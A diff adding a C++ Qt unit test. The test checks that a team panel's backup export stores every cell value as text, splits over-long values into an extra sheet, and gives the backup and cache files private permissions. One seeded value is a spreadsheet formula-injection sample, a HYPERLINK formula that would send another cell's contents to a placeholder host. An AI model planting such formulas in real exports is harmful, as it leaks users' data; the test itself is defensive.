@@ -11,6 +11,9 @@
 #include "tests/harness/pgcluster.h"
 #include "tests/harness/testutil.h"
 
+#include <QJsonArray>
+#include <QJsonDocument>
+#include <QJsonObject>
 #include <QLineEdit>
 #include <QProcess>
 #include <QSignalSpy>
@@ -255,6 +258,50 @@ TEST_F(TeamPanelTest, ARenameToANameAnotherCustomerHasIsRefusedAndTheNameComesBa
   a->rows->forgetRefused(a->rows->refusedEdits().constFirst().id);
   EXPECT_TRUE(QTest::qWaitFor([&] { return !a->status->isShown(StatusCause::EditsRefused); }, kWait));
 }
+
+#ifndef _WIN32
+TEST_F(TeamPanelTest, TheCopyOnClosingHoldsEveryValueAsTextAndItAndTheCacheAreTheAgentsAlone)
+{
+  const testutil::Umask mask(022);
+  // What a colleague wrote with another client.
+  const QString longValue = QString(40000, QChar(0x5b57));
+  const QStringList written = {QStringLiteral("=HYPERLINK(\"http://x?\"&A4,\"open\")"), QStringLiteral("0012\x01"),
+                               QStringLiteral("TRUE"), longValue};
+  admin->exec("UPDATE velinde.cell SET value = $1 WHERE position = 2", {written.at(0)});
+  admin->exec("UPDATE velinde.cell SET value = $1 WHERE position = 3", {written.at(1)});
+  const QString other = admin->exec("INSERT INTO velinde.customer (team_id, chat_name) SELECT id, '李四' FROM velinde.team "
+                                    "RETURNING id")
+                            .text(0, 0);
+  admin->exec("INSERT INTO velinde.cell (customer_id, position, value) VALUES ($1, 2, $2), ($1, 3, $3)",
+              {other, written.at(2), written.at(3)});
+
+  auto a = panel("agent_a");
+  ASSERT_TRUE(QTest::qWaitFor([&] {
+    const CustomerRows::Key key = a->rows->find("李四");
+    return key && a->rows->values(key).value(2) == longValue;
+  }, kWait));
+  const QString standby = dir.filePath("standby");
+  const QString copy = a->rows->backUp(standby);
+
+  EXPECT_EQ(testutil::fileMode(standby), 0700);
+  EXPECT_EQ(testutil::fileMode(copy), 0600);
+  const QString cache = dir.filePath("agent_a.sqlite");
+  for (const QString &file : {cache, cache + "-wal", cache + "-shm"})
+    EXPECT_EQ(testutil::fileMode(file), 0600) << file.toStdString();
+
+  const QJsonObject cells = QJsonDocument::fromJson(testutil::runPython("dump.py", {"--decoded", copy})).object()["cells"].toObject();
+  const QJsonObject expected{{"A1", QJsonArray{"s", "微信"}},       {"B1", QJsonArray{"s", "备注"}},
+                             {"C1", QJsonArray{"s", "电话"}},       {"A2", QJsonArray{"s", "张三"}},
+                             {"B2", QJsonArray{"s", written.at(0)}}, {"C2", QJsonArray{"s", written.at(1)}},
+                             {"A3", QJsonArray{"s", "李四"}},       {"B3", QJsonArray{"s", written.at(2)}},
+                             {"C3", QJsonArray{"s", longValue.left(32767)}}};
+  EXPECT_EQ(cells, expected);
+  const QJsonObject whole =
+      QJsonDocument::fromJson(testutil::runPython("dump.py", {"--sheet", "超长内容", copy})).object()["cells"].toObject();
+  EXPECT_EQ(whole["A2"].toArray().at(1).toString(), "C3");
+  EXPECT_EQ(whole["B2"].toArray().at(1).toString() + whole["C2"].toArray().at(1).toString(), longValue);
+}
+#endif
 
 TEST_F(TeamPanelTest, AWrongPasswordIsSaidOnTheStatusLine)
 {
